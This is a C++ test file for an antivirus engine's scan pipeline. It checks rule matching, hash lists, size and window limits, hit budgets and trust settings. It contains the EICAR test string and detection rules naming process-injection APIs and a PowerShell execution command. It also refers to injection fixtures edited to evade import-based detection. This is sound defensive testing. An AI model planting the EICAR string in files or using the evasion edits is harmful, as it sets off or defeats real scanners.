// The scan pipeline end to end: rule texts and hash lists compiled into a real database,
// buffers and real archives scanned into report trees.
#include "kavex/scan.hpp"

#include <algorithm>
#include <cstdio>
#include <functional>
#include <memory>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <zlib.h>

#include "kavex/compile.hpp"
#include "kavex/filetype.hpp"
#include "kavex/rules.hpp"

#include "scan/stages.hpp"
#include "scan/steps.hpp"
#include "support/compiled_db.hpp"
#include "support/hand_zip.hpp"
#include "support/test_support.hpp"

namespace kavex::scan {
namespace {

using detail::ScanSteps;
using verdict::Action;
using verdict::Attestation;
using verdict::Authority;
using verdict::Detection;
using verdict::Verdict;

// A raw literal, because the text contains a backslash. It is exactly 68 bytes long, and the size
// cases and the expected limit notes below spell out numbers that depend on that length.
constexpr std::string_view EICAR =
    R"(X5O!P%@AP[4\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*)";

// The size condition gives the tests an exact edge to probe at 1024 bytes, and the high confidence
// is what turns a match into INFECTED with Authority::RuleHigh. Rules without a confidence line,
// used further down, yield SUSPICIOUS instead.
constexpr std::string_view EICAR_RULE = R"(
rule Kavex.Test.Eicar {
  meta:
    confidence = high
  strings:
    $a = "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!"
  condition:
    $a and filesize < 1024
})";

// It has no size or type condition, so it fires on whichever node's bytes contain the marker, be
// that the payload itself or an archive that stores it uncompressed.
constexpr std::string_view MARKER_RULE = R"(
rule Test.Marker {
  meta:
    confidence = high
  strings:
    $a = "KAVEX-NESTED-PAYLOAD-MARKER"
  condition:
    $a
})";

using testing::build;
using testing::TestDb;

// A helper that returns a value cannot use ASSERT, so a parse error is recorded as a test failure
// and the input comes back with no rules. The caller carries on, and can add hash entries to the
// result before building.
compile::CompileInput input_of(std::string_view rule_text) {
  compile::CompileInput in;
  auto parsed = rules::parse(rule_text);
  EXPECT_TRUE(parsed.has_value()) << (parsed ? "" : parsed.error().to_string());
  if (parsed) in.rules = std::move(*parsed);
  return in;
}

// Overloads the imported build, which takes a whole CompileInput, so tests that need only rules
// can pass their text. Tests that also need hash lists call input_of themselves and extend what it
// returns.
std::unique_ptr<TestDb> build(std::string_view rule_text) { return build(input_of(rule_text)); }

// The view does not own its bytes, so the string behind it must outlive the scan call that reads
// them.
ByteView view(std::string_view s) { return as_bytes(s); }

std::string fixture_bytes(std::string_view name) {
  return testing::read_file(testing::fixture(std::string("scan/") + std::string(name)));
}

// Records every question it is asked and gives one fixed answer.
class RecordingHook : public TrustHook {
 public:
  // The hook is moved into a Scanner, so the test cannot read it back afterwards. It writes to a
  // vector the test owns, which must be declared before the scanner so that it outlives the
  // reference held here.
  RecordingHook(std::vector<std::string>& asked, Attestation answer)
      : asked_(asked), answer_(answer) {}
  // The method can be const and still append, because constness does not pass through a reference
  // member to the vector it refers to.
  Attestation call(std::string_view path) const override {
    asked_.emplace_back(path);
    return answer_;
  }

 private:
  std::vector<std::string>& asked_;
  Attestation answer_;
};

std::string gzip_of(std::string_view text) {
  // Zeroing the stream leaves the allocator callbacks null, which makes zlib use its own.
  z_stream z{};
  // Window bits of 15 ask for the largest window, and adding 16 selects the gzip wrapper in place
  // of the zlib one, so the result starts with a gzip header that the type sniffing can recognise.
  EXPECT_EQ(deflateInit2(&z, Z_BEST_COMPRESSION, Z_DEFLATED, 15 + 16, 8, Z_DEFAULT_STRATEGY), Z_OK);
  // Everything is compressed by a single deflate call, so the buffer must hold the whole output at
  // once. The extra 1024 bytes cover the header, the trailer and short input that does not shrink.
  std::string out(text.size() + 1024, '\0');
  z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(text.data()));
  z.avail_in = static_cast<uInt>(text.size());
  z.next_out = reinterpret_cast<Bytef*>(out.data());
  z.avail_out = static_cast<uInt>(out.size());
  // Z_STREAM_END means that the stream is complete. If the buffer were too small, deflate would
  // return another code and the test would fail here instead of scanning a cut-off archive.
  EXPECT_EQ(deflate(&z, Z_FINISH), Z_STREAM_END);
  out.resize(z.total_out);
  deflateEnd(&z);
  return out;
}

// The setup would change the result if either source were consulted: the digest of zero bytes is
// in the malware list, and the hook would answer with a trusted signature. CLEAN with
// Authority::None and an empty list of questions shows that neither was used, while the report
// still carries the real digest.
TEST(ScanPipeline, EmptyObjectIsCleanWithoutLookupsOrHook) {
  compile::CompileInput in = input_of(EICAR_RULE);
  const Sha256Digest empty_sha = *sha256(ByteView{});
  // A recorded size of 0 matches any size, so this entry would hit if the list were consulted for
  // an empty object.
  in.bad_hashes.push_back({empty_sha, 0, "Empty.Bad"});
  auto t = build(std::move(in));
  std::vector<std::string> asked;
  Scanner scanner = Scanner(*t->db).with_trust_hook(
      std::make_unique<RecordingHook>(asked, Attestation::TrustedSignature));

  const FileReport r = scanner.scan_bytes(ByteView{}, "empty", Attestation::Unattested);
  EXPECT_EQ(r.path, "empty");
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.detection.authority, Authority::None);
  EXPECT_EQ(r.detection.action, Action::Report);
  EXPECT_EQ(r.size, 0u);
  EXPECT_EQ(r.scanned_len, 0u);
  EXPECT_EQ(r.file_type, FileType::Unknown);
  EXPECT_EQ(r.sha256, empty_sha);
  EXPECT_TRUE(r.notes.empty());
  EXPECT_TRUE(r.children.empty());
  EXPECT_TRUE(asked.empty());
}

// 68 is the unpadded text, 1023 the last size that satisfies filesize < 1024 and 1024 the first
// that does not. The string is present in all three, so only the size condition can separate them.
TEST(ScanPipeline, EicarFiresOnlyBelowTheSizeInItsCondition) {
  auto t = build(EICAR_RULE);
  Scanner scanner(*t->db);
  struct Case {
    std::size_t size;
    Verdict verdict;
  };
  for (const Case& c :
       {Case{68, Verdict::Infected}, Case{1023, Verdict::Infected}, Case{1024, Verdict::Clean}}) {
    SCOPED_TRACE(c.size);
    std::string data(EICAR);
    // No case is smaller than the 68 bytes already there, so resize only appends spaces and cannot
    // cut the string.
    data.resize(c.size, ' ');
    const FileReport r = scanner.scan_bytes(view(data), "eicar.com", Attestation::Unattested);
    EXPECT_EQ(r.detection.verdict, c.verdict);
    // The content is read in full also when no rule fires, so a CLEAN result at 1024 bytes comes
    // from the condition and not from a skipped scan.
    EXPECT_EQ(r.scanned_len, c.size);
    if (c.verdict == Verdict::Infected) {
      EXPECT_EQ(r.detection.name, "Kavex.Test.Eicar");
      EXPECT_EQ(r.detection.authority, Authority::RuleHigh);
      EXPECT_EQ(r.detection.action, Action::Quarantine);
    }
  }
}

// Rule text, buffer, whether the rule fires. Covers automaton atoms (plain, nocase, hex),
// side-list strings (too short for an atom, or too common), conditions that read the
// positions, counts, size and entropy the pipeline fills, and rules the candidate
// selection must never evaluate.
TEST(ScanPipeline, RulesFireOnTheirStrings) {
  struct Case {
    std::string_view name;
    std::string rule;
    std::string data;
    bool fires;
  };
  // 64 repeats give 128 bytes, half of them 'a' and half 'b'. Two equally likely values carry
  // exactly 1 bit per byte, so the entropy conditions can test for equality.
  const std::string ab64 = [] {
    std::string s;
    for (int i = 0; i < 64; ++i) s += "ab";
    return s;
  }();
  // Most cases come in pairs that differ in one detail, so the second shows what the first depends
  // on. For the overlapping string, eight 'A's hold the six-byte pattern at offsets 0, 1 and 2,
  // which makes #s 3, while seven hold it only at 0 and 1. An entropy of exactly 1 satisfies == 1
  // but not > 1. The last three show that a rule becomes a candidate through a hit on one of its
  // own strings: without one, even "true" and "not $a" do not fire.
  const std::vector<Case> cases = {
      {"plain", R"(rule r { strings: $a = "Invoke-Expression" condition: $a })",
       "x Invoke-Expression y", true},
      {"plain is case-sensitive", R"(rule r { strings: $a = "Invoke-Expression" condition: $a })",
       "x invoke-expression y", false},
      {"nocase", R"(rule r { strings: $a = "Invoke-Expression" nocase condition: $a })",
       "x iNVOKE-eXPRESSION y", true},
      {"nocase folds ASCII only",
       R"(rule r { strings: $a = "Invoke-Expression" nocase condition: $a })",
       "x Invoke_Expression y", false},
      {"hex with wildcards",
       R"(rule r { strings: $h = { 51 57 45 52 ?? ?? 54 59 55 49 } condition: $h })",
       "..QWER12TYUI..", true},
      {"hex wildcard bytes still demand the rest",
       R"(rule r { strings: $h = { 51 57 45 52 ?? ?? 54 59 55 49 } condition: $h })",
       "..QWER12TYUX..", false},
      {"short string from the side list", R"(rule r { strings: $s = "zq" condition: $s })",
       "aaazqa", true},
      {"short string absent", R"(rule r { strings: $s = "zq" condition: $s })", "aaaqza", false},
      {"common atom from the anchored side list",
       R"(rule r { strings: $s = "AAAAAA" condition: #s == 3 })", "AAAAAAAA", true},
      {"anchored side list stops at the window end",
       R"(rule r { strings: $s = "AAAAAA" condition: #s == 3 })", "AAAAAAA", false},
      {"position", R"(rule r { strings: $a = "MARKERXY" condition: $a at 2 })", "..MARKERXY", true},
      {"position elsewhere", R"(rule r { strings: $a = "MARKERXY" condition: $a at 2 })",
       "...MARKERXY", false},
      {"count", R"(rule r { strings: $a = "MARKERXY" condition: #a == 3 })",
       "MARKERXY MARKERXY MARKERXY", true},
      {"filesize is the object's size",
       R"(rule r { strings: $a = "MARKERXY" condition: $a and filesize == 12 })", "MARKERXY....",
       true},
      {"entropy of the window",
       R"(rule r { strings: $a = "abababab" condition: $a and entropy == 1 })", ab64, true},
      {"entropy is compared in thousandths",
       R"(rule r { strings: $a = "abababab" condition: $a and entropy > 1 })", ab64, false},
      {"a rule without strings is never evaluated", R"(rule r { condition: true })", "anything",
       false},
      {"a rule whose strings miss is never evaluated",
       R"(rule r { strings: $a = "MARKERXY" condition: not $a })", "no marker here", false},
      {"a rule owning a hit is evaluated whatever its condition names",
       R"(rule r { strings: $a = "MARKERXY" condition: filesize > 0 })", "MARKERXY", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    auto t = build(c.rule);
    // A rule that failed to compile leaves no database to dereference. Skipping the case lets the
    // remaining ones still run.
    if (!t->db) continue;
    Scanner scanner(*t->db);
    // With the heuristics off, a verdict can only come from the rule under test. Some of the
    // sample texts name script commands that might otherwise earn a score of their own.
    scanner.heuristics = false;
    const FileReport r = scanner.scan_bytes(view(c.data), "f", Attestation::Unattested);
    // These rules declare no confidence, so a match gives SUSPICIOUS and not INFECTED.
    EXPECT_EQ(r.detection.verdict, c.fires ? Verdict::Suspicious : Verdict::Clean);
    EXPECT_EQ(r.detection.name, c.fires ? "r" : "");
  }
}

// The same object is scanned with two windows. The first 128 bytes are 'a' and 'b' in equal parts,
// giving 1 bit per byte. All 256 bytes are a quarter 'a', a quarter 'b' and half 'c', giving
// 0.25*2 + 0.25*2 + 0.5*1 = 1.5. The string matches both times, so the verdict changes only
// because the entropy does.
TEST(ScanPipeline, EntropyIsTakenOverTheWindowOnly) {
  auto t = build(R"(rule r { strings: $a = "abababab" condition: $a and entropy == 1 })");
  std::string data;
  for (int i = 0; i < 64; ++i) data += "ab";
  data += std::string(128, 'c');  // the whole object has entropy 1.5
  Scanner scanner(*t->db);
  scanner.scan_window = 128;
  EXPECT_EQ(scanner.scan_bytes(view(data), "f", Attestation::Unattested).detection.verdict,
            Verdict::Suspicious);
  scanner.scan_window = 256;
  EXPECT_EQ(scanner.scan_bytes(view(data), "f", Attestation::Unattested).detection.verdict,
            Verdict::Clean);
}

// The rule's string occurs in both objects. The text stays CLEAN because it lacks the type the
// rule asks for, and the executable then proves that the same rule in the same database can fire.
TEST(ScanPipeline, FileTypeMaskKeepsPeRulesOffText) {
  auto t = build(R"(
rule Pe.Inject {
  meta:
    confidence = high
    filetype = pe
  strings:
    $a = "VirtualAllocEx"
  condition:
    $a
})");
  Scanner scanner(*t->db);
  scanner.heuristics = false;
  const std::string text = "the text names VirtualAllocEx but is no executable\n";
  const FileReport on_text = scanner.scan_bytes(view(text), "t.txt", Attestation::Unattested);
  EXPECT_EQ(on_text.detection.verdict, Verdict::Clean);
  // File types are bits in a mask, so this asks only that the Pe bit is clear and leaves open
  // which type the text does get.
  EXPECT_EQ(on_text.file_type & FileType::Pe, 0u);

  const std::string exe = testing::read_file(testing::fixture("pe/inject64.exe"));
  const FileReport on_pe = scanner.scan_bytes(view(exe), "i.exe", Attestation::Unattested);
  EXPECT_EQ(on_pe.file_type, FileType::Pe);
  EXPECT_EQ(on_pe.detection.verdict, Verdict::Infected);
  EXPECT_EQ(on_pe.detection.name, "Pe.Inject");
}

// Edits of a process-injection build that leave it loadable (tests/fixtures/pe/edit.py)
// once hid its imports or scored it as anomalous; each must get the unedited file's verdict,
// from an imports rule and from the heuristics alone.
TEST(ScanPipeline, LoadablePeEditsGetTheUneditedVerdict) {
  // The condition that matters is the import, but a rule is evaluated only if one of its strings
  // hits. $mz is there to make the rule a candidate for each of these images.
  auto with_rule = build(R"(
rule Pe.Injector {
  meta:
    confidence = high
    filetype = pe
  strings:
    $mz = "MZ"
  condition:
    $mz and pe.imports("kernel32.dll!createremotethread")
})");
  // This rule only gives the second scanner a database to work with. Its text is not expected in
  // the images, which leaves their verdicts to the heuristics.
  auto without_rule = build(R"(rule other { strings: $a = "no such text here" condition: $a })");
  Scanner by_rule(*with_rule->db);
  Scanner by_heuristics(*without_rule->db);
  // The lambda returns the Detection by value, since the report and the file's bytes both end with
  // the call.
  const auto scan = [](Scanner& scanner, const char* file) {
    const std::string exe = testing::read_file(testing::fixture(file));
    return scanner.scan_bytes(view(exe), file, Attestation::Unattested).detection;
  };
  const Detection unedited_rule = scan(by_rule, "pe/inject64.exe");
  const Detection unedited_heuristics = scan(by_heuristics, "pe/inject64.exe");
  // These must stop the test if they fail. Were the unedited file CLEAN, an edit that hid the
  // imports would also be CLEAN, and the comparisons below would pass without proving anything.
  ASSERT_EQ(unedited_rule.verdict, Verdict::Infected);
  ASSERT_EQ(unedited_rule.name, "Pe.Injector");
  for (const char* file : {"pe/flood64.exe", "pe/hdrimp64.exe", "pe/unaligned64.exe",
                           "pe/lfanew16.exe", "pe/bss64.exe"}) {
    SCOPED_TRACE(file);
    const Detection r = scan(by_rule, file);
    EXPECT_EQ(r.verdict, unedited_rule.verdict);
    EXPECT_EQ(r.name, unedited_rule.name);
    const Detection h = scan(by_heuristics, file);
    EXPECT_EQ(h.verdict, unedited_heuristics.verdict);
    // The reasons are compared as well as the verdict, so an edit that adds or loses a heuristic
    // finding is noticed even when the verdict stays the same.
    EXPECT_EQ(h.reasons, unedited_heuristics.reasons);
  }
}

// With trust_known_good on, a known-good hash wins over both the malware list and the rules, and
// no content is read. With it off, a malware-list hit still decides before the content scan. A
// rule hit does too little to override the known-good entry fully: the detection is marked
// contested, and the action weakens from Quarantine to QuarantineWithConsent.
TEST(ScanPipeline, KnownGoodShortCutAndParanoidMode) {
  const std::string data = std::string(EICAR);
  const Sha256Digest digest = *sha256(view(data));
  struct Case {
    std::string_view name;
    bool trust_known_good;
    bool in_malware_list;
    Verdict verdict;
    Authority authority;
    Action action;
    bool contested;
    std::uint64_t scanned_len;
  };
  const std::vector<Case> cases = {
      {"trusted, also in the malware list", true, true, Verdict::Clean, Authority::KnownGood,
       Action::Report, false, 0},
      {"trusted, rule would fire", true, false, Verdict::Clean, Authority::KnownGood,
       Action::Report, false, 0},
      {"paranoid, in the malware list", false, true, Verdict::Infected, Authority::HashBlocklist,
       Action::Quarantine, false, 0},
      {"paranoid, rule fires", false, false, Verdict::Infected, Authority::RuleHigh,
       Action::QuarantineWithConsent, true, data.size()},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    compile::CompileInput in = input_of(EICAR_RULE);
    // The digest is in the good list for every case, so the cases differ only in the trust setting
    // and in the malware list.
    in.good_hashes.push_back({digest, "good"});
    if (c.in_malware_list) in.bad_hashes.push_back({digest, 0, "Bad.Listed"});
    auto t = build(std::move(in));
    std::vector<std::string> asked;
    // The rule fires in the last case, where an unattested file would be put to the hook. The
    // known-good hash attests this one even in paranoid mode, so the list of questions must stay
    // empty there too.
    Scanner scanner = Scanner(*t->db).with_trust_hook(
        std::make_unique<RecordingHook>(asked, Attestation::Unattested));
    scanner.trust_known_good = c.trust_known_good;
    const FileReport r = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
    EXPECT_EQ(r.detection.verdict, c.verdict);
    EXPECT_EQ(r.detection.authority, c.authority);
    EXPECT_EQ(r.detection.action, c.action);
    EXPECT_EQ(r.detection.contested, c.contested);
    EXPECT_EQ(r.scanned_len, c.scanned_len);
    EXPECT_TRUE(asked.empty()) << "an attested node is never put to the hook";
  }
}

// The attestation here comes from the caller's argument, with the hash in no list and
// trust_known_good at its default. The rule would fire on this text, so a scanned length of 0
// shows that the content scan was skipped and not overruled afterwards.
TEST(ScanPipeline, CallerAttestationCountsLikeAKnownGoodHash) {
  auto t = build(EICAR_RULE);
  Scanner scanner(*t->db);
  const FileReport r = scanner.scan_bytes(view(EICAR), "signed.exe", Attestation::TrustedSignature);
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.detection.authority, Authority::KnownGood);
  EXPECT_EQ(r.scanned_len, 0u);
}

// A recorded size of 0 matches any object, and any other value must equal the object's size
// exactly. SHA-256 is consulted first, but an entry whose size does not fit counts as no hit, so
// MD5 still gets its turn: with sizes n + 1 and n, the detection is Md5.Entry.
TEST(ScanPipeline, HashListsHonourRecordedSizes) {
  const std::string data = "some sample that both hash lists may name\n";
  const std::uint64_t n = data.size();
  const Sha256Digest sha = *sha256(view(data));
  const Md5Digest md = *md5(view(data));
  // The optionals keep "not in this list" apart from a recorded size of 0, which is a legal entry
  // with its own meaning.
  struct Case {
    std::string_view name;
    std::optional<std::uint64_t> sha_size;  // none: not in the SHA-256 list
    std::optional<std::uint64_t> md5_size;  // none: not in the MD5 list
    std::string_view detection;             // empty: CLEAN
  };
  const std::vector<Case> cases = {
      {"sha any size", 0, std::nullopt, "Sha.Entry"},
      {"sha exact size", n, std::nullopt, "Sha.Entry"},
      {"sha other size", n + 1, std::nullopt, ""},
      {"md5 any size", std::nullopt, 0, "Md5.Entry"},
      {"md5 exact size", std::nullopt, n, "Md5.Entry"},
      {"md5 other size", std::nullopt, n - 1, ""},
      {"sha decides before md5", 0, 0, "Sha.Entry"},
      {"md5 consulted after a sha size miss", n + 1, n, "Md5.Entry"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // No rules are added, so an INFECTED verdict can only come from the hash lists.
    compile::CompileInput in;
    if (c.sha_size) in.bad_hashes.push_back({sha, *c.sha_size, "Sha.Entry"});
    if (c.md5_size) in.bad_md5.push_back({md, *c.md5_size, "Md5.Entry"});
    auto t = build(std::move(in));
    Scanner scanner(*t->db);
    const FileReport r = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
    if (c.detection.empty()) {
      EXPECT_EQ(r.detection.verdict, Verdict::Clean);
      // A miss in both lists lets the content scan run over all n bytes. A hit ends the scan
      // before it, which is why the other branch expects 0.
      EXPECT_EQ(r.scanned_len, n);
    } else {
      EXPECT_EQ(r.detection.verdict, Verdict::Infected);
      EXPECT_EQ(r.detection.authority, Authority::HashBlocklist);
      EXPECT_EQ(r.detection.name, c.detection);
      EXPECT_EQ(r.scanned_len, 0u);
    }
  }
}

// The limit is inclusive: 68 bytes under a limit of 68 are scanned in full, and under 67 none are.
// An object over the limit is skipped whole, unlike one over scan_window, whose beginning is still
// scanned.
TEST(ScanPipeline, MaxSizeBoundary) {
  compile::CompileInput in = input_of(EICAR_RULE);
  const std::string data(EICAR);
  auto t = build(std::move(in));
  Scanner scanner(*t->db);

  scanner.max_size = data.size();
  FileReport r = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Infected);
  EXPECT_EQ(r.scanned_len, data.size());
  EXPECT_TRUE(r.notes.empty());

  // One byte less is enough to lose the rule hit, and the note is what tells this CLEAN apart from
  // that of a scanned file.
  scanner.max_size = data.size() - 1;
  r = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.scanned_len, 0u);
  EXPECT_EQ(r.notes, std::vector<std::string>{
                         "file is 68 bytes, over the 67 byte content-scan limit; only its hash "
                         "was checked"});

  // The hash lists are still consulted for an object over the limit.
  compile::CompileInput listed = input_of(EICAR_RULE);
  listed.bad_md5.push_back({*md5(view(data)), 0, "Md5.Listed"});
  // A scanner is bound to the database it was built from, so the extended hash list needs a second
  // database and a second scanner.
  auto t2 = build(std::move(listed));
  Scanner scanner2(*t2->db);
  scanner2.max_size = 1;
  r = scanner2.scan_bytes(view(data), "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.name, "Md5.Listed");
  // The limit note explains a result reached without looking at the content. Here the hash
  // decided, so there is nothing to explain.
  EXPECT_TRUE(r.notes.empty());
}

// An object over the size limit that was only hashed as it streamed past gets the report
// a whole-object scan gives it: the same look-ups, verdict, notes, digest, size and type.
TEST(ScanDigests, AnswerAsTheWholeObjectScanOverTheLimit) {
  // The leading "MZ" makes the type sniffer say Pe, so the file_type check has a value that must
  // be worked out from the prefix. With the padding the object is 2 + 68 + 20000 = 20070 bytes,
  // far over the limit of 100 set below.
  std::string data = "MZ" + std::string(EICAR);
  data += std::string(20000, 'x');
  const std::uint64_t n = data.size();
  const Sha256Digest sha = *sha256(view(data));
  const Md5Digest md = *md5(view(data));
  struct Case {
    std::string_view name;
    // Each case edits a fresh CompileInput through this function, so no entry carries over from
    // one case to the next. The lambdas capture the digests and n by reference, which works
    // because those locals outlive the table.
    std::function<void(compile::CompileInput&)> lists;
    bool trust_known_good;
  };
  const std::vector<Case> cases = {
      {"in no list", [](compile::CompileInput&) {}, true},
      {"sha listed",
       [&](compile::CompileInput& in) {
         in.bad_hashes.push_back({sha, n, "S"});
       },
       true},
      {"sha listed with another size",
       [&](compile::CompileInput& in) {
         in.bad_hashes.push_back({sha, n + 1, "S"});
       },
       true},
      {"md5 listed",
       [&](compile::CompileInput& in) {
         in.bad_md5.push_back({md, 0, "M"});
       },
       true},
      {"known good",
       [&](compile::CompileInput& in) {
         in.good_hashes.push_back({sha, "G"});
       },
       true},
      {"known good and listed, paranoid",
       [&](compile::CompileInput& in) {
         in.good_hashes.push_back({sha, "G"});
         in.bad_md5.push_back({md, 0, "M"});
       },
       false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    compile::CompileInput in = input_of(EICAR_RULE);
    c.lists(in);
    auto t = build(std::move(in));
    Scanner scanner(*t->db);
    scanner.max_size = 100;
    scanner.trust_known_good = c.trust_known_good;
    const FileReport whole = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
    // This path gets the two digests, the size and a short prefix, and the prefix serves only to
    // sniff the type. first() needs at least SNIFF_LEN bytes to be there, which the padding
    // provides.
    const FileReport hashed = ScanSteps::scan_digests(scanner, ObjectDigests{sha, md, n},
                                                      view(data).first(filetype::SNIFF_LEN), "f",
                                                      Attestation::Unattested);
    EXPECT_EQ(hashed.path, whole.path);
    EXPECT_EQ(hashed.detection.verdict, whole.detection.verdict);
    EXPECT_EQ(hashed.detection.authority, whole.detection.authority);
    EXPECT_EQ(hashed.detection.action, whole.detection.action);
    EXPECT_EQ(hashed.detection.name, whole.detection.name);
    EXPECT_EQ(hashed.notes, whole.notes);
    // From here on the fields are checked against known values and not against the other report,
    // so a mistake shared by both paths would still show.
    EXPECT_EQ(hashed.size, n);
    EXPECT_EQ(hashed.sha256, sha);
    EXPECT_EQ(hashed.scanned_len, 0u);
    EXPECT_EQ(hashed.file_type, FileType::Pe);
    EXPECT_TRUE(hashed.children.empty());
  }
}

// A file that shrank below the limit between its open and its hashing was still only
// hashed, and its report says so instead of naming a size over the limit.
TEST(ScanDigests, ObjectThatShrankBelowTheLimitSaysItWasOnlyHashed) {
  // 68 bytes under a limit of 1000 would normally be scanned, and this rule would fire on them.
  // The verdict is CLEAN because scan_digests matches no rules, and the note must then give the
  // true reason.
  auto t = build(EICAR_RULE);
  Scanner scanner(*t->db);
  scanner.max_size = 1000;
  const std::string data(EICAR);
  const FileReport r = ScanSteps::scan_digests(
      scanner, ObjectDigests{*sha256(view(data)), *md5(view(data)), data.size()}, view(data), "f",
      Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.notes, std::vector<std::string>{std::string(NOTE_SHRANK_WHILE_HASHED)});
}

// 64 dots and the 8-byte marker make 72 bytes. A window of the same length covers the object
// completely, so no note is due.
TEST(ScanPipeline, ScanWindowBoundary) {
  auto t = build(R"(rule r { strings: $a = "TAILMARK" condition: $a and filesize == 72 })");
  Scanner scanner(*t->db);
  scanner.scan_window = 72;
  const std::string inside = std::string(64, '.') + "TAILMARK";
  FileReport r = scanner.scan_bytes(view(inside), "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Suspicious);
  EXPECT_EQ(r.scanned_len, 72u);
  EXPECT_TRUE(r.notes.empty());

  // One byte past the window: the marker's last byte is cut off, and filesize still
  // reads the whole object.
  scanner.scan_window = 71;
  r = scanner.scan_bytes(view(inside), "f", Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.scanned_len, 71u);
  EXPECT_EQ(r.notes, std::vector<std::string>{"content scan limited to the first 71 of 72 bytes"});
}

// The separator also follows the last piece, so the length is times * (piece + sep): five repeats
// of a 10-byte piece make 55 bytes. It keeps neighbouring pieces from joining into further
// matches, and passing an empty one gives unbroken padding.
std::string repeated(std::string_view piece, int times, std::string_view sep = " ") {
  std::string s;
  for (int i = 0; i < times; ++i) {
    s += piece;
    s += sep;
  }
  return s;
}

// Recorded hits stop at the budget of 10, so 15 occurrences also read as #a == 10 and the rule
// fires. The note appears as soon as the budget is reached, even at exactly 10 where nothing was
// lost. The side list has an allowance of its own: its 7 hits are all counted after the atom has
// used up its 10.
TEST(ScanPipeline, AtomHitBudget) {
  constexpr std::string_view rule = R"(
rule r { strings: $a = "HITHITHIT1" $s = "qz" condition: #a == 10 and #s == 7 })";
  auto t = build(rule);
  Scanner scanner(*t->db);
  scanner.atom_hit_budget = 10;
  const std::string budget_note =
      "per-file atom-hit budget reached; rule evaluation may be incomplete";
  struct Case {
    int atom_hits;
    int side_hits;
    bool note;
    bool fires;
  };
  for (const Case& c : {Case{9, 7, false, false}, Case{10, 7, true, true}, Case{15, 7, true, true},
                        Case{10, 12, true, false}}) {
    SCOPED_TRACE(std::to_string(c.atom_hits) + " atom hits, " + std::to_string(c.side_hits) +
                 " side-list hits");
    const std::string data = repeated("HITHITHIT1", c.atom_hits) + repeated("qz", c.side_hits);
    const FileReport r = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
    EXPECT_EQ(r.notes, c.note ? std::vector<std::string>{budget_note} : std::vector<std::string>{});
    EXPECT_EQ(r.detection.verdict, c.fires ? Verdict::Suspicious : Verdict::Clean);
  }
}

// A side-list entry keeps at most the budget's positions; the ones past it may hold the
// string a rule looks for (padding of a common atom before it), so reaching the cap is said
// in the budget note, and the file counts as partly examined, as for the automaton's atoms.
TEST(ScanPipeline, RegressionSideListCapHidSilently) {
  // The condition shows the cap from within a rule: 9 positions are too few, 10 fit exactly, and
  // 25 are cut to 10 and so match as well. The note separates the last two from a count known to
  // be complete only by saying it may not be.
  auto t = build(R"(rule r { strings: $s = "qz" condition: #s == 10 })");
  Scanner scanner(*t->db);
  scanner.atom_hit_budget = 10;
  const std::vector<std::string> budget_note{
      "per-file atom-hit budget reached; rule evaluation may be incomplete"};
  for (const int hits : {9, 10, 25}) {
    SCOPED_TRACE(std::to_string(hits) + " side-list positions");
    const std::string data = repeated("qz", hits);
    const FileReport r = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
    EXPECT_EQ(r.detection.verdict, hits >= 10 ? Verdict::Suspicious : Verdict::Clean);
    EXPECT_EQ(r.notes, hits >= 10 ? budget_note : std::vector<std::string>{});
  }
}

// The object is 5 * 11 = 55 bytes. A window of 40 holds three whole pieces, at offsets 0, 11 and
// 22, and cuts the fourth. Three hits exceed the budget of 2, so both notes are due and their
// order can be checked.
TEST(ScanPipeline, WindowNoteComesBeforeBudgetNote) {
  auto t = build(R"(rule r { strings: $a = "HITHITHIT1" condition: $a })");
  Scanner scanner(*t->db);
  scanner.atom_hit_budget = 2;
  scanner.scan_window = 40;
  const std::string data = repeated("HITHITHIT1", 5);
  const FileReport r = scanner.scan_bytes(view(data), "f", Attestation::Unattested);
  EXPECT_EQ(r.notes, (std::vector<std::string>{
                         "content scan limited to the first 40 of 55 bytes",
                         "per-file atom-hit budget reached; rule evaluation may be incomplete"}));
}

// Padding made of one atom's bytes (indentation, zero fill, a rule's own string repeated)
// once filled the per-file hit budget, and everything after it went unseen by every rule.
TEST(ScanPipeline, PaddingOfOneAtomHidesNothingAfterIt) {
  // Each rule but the last begins with, or consists of, bytes that one of the paddings repeats.
  // The third asks for more than 200000 hits while the data has 150000, so it stays silent and the
  // reported name must be that of the rule whose text follows the padding.
  constexpr std::string_view rules = R"(
rule indented { strings: $a = "    Invoke-Thing" nocase condition: $a }
rule zeroed { strings: $a = { 00 00 00 00 61 62 63 64 } nocase condition: $a }
rule repeated { strings: $a = "HITHITHIT1" condition: #a > 200000 }
rule marker { strings: $a = "evilmarker" condition: $a })";
  auto t = build(rules);
  Scanner scanner(*t->db);
  // The padding has the four spaces that the indented rule starts with but not the rest of its
  // string, so it offers many places where a match could begin and none where it completes.
  std::string indented;
  while (indented.size() < 556 * 1024) indented += "                x = x + 1;\n";
  const std::string zeros(128 * 1024, '\0');
  const std::string hits = repeated("HITHITHIT1", 150'000, "");
  const std::string budget_note =
      "per-file atom-hit budget reached; rule evaluation may be incomplete";
  struct Case {
    std::string_view name;
    std::string data;
    std::string_view fires;
    bool note;
  };
  // The padding is followed either by another rule's marker or by the string that the padding
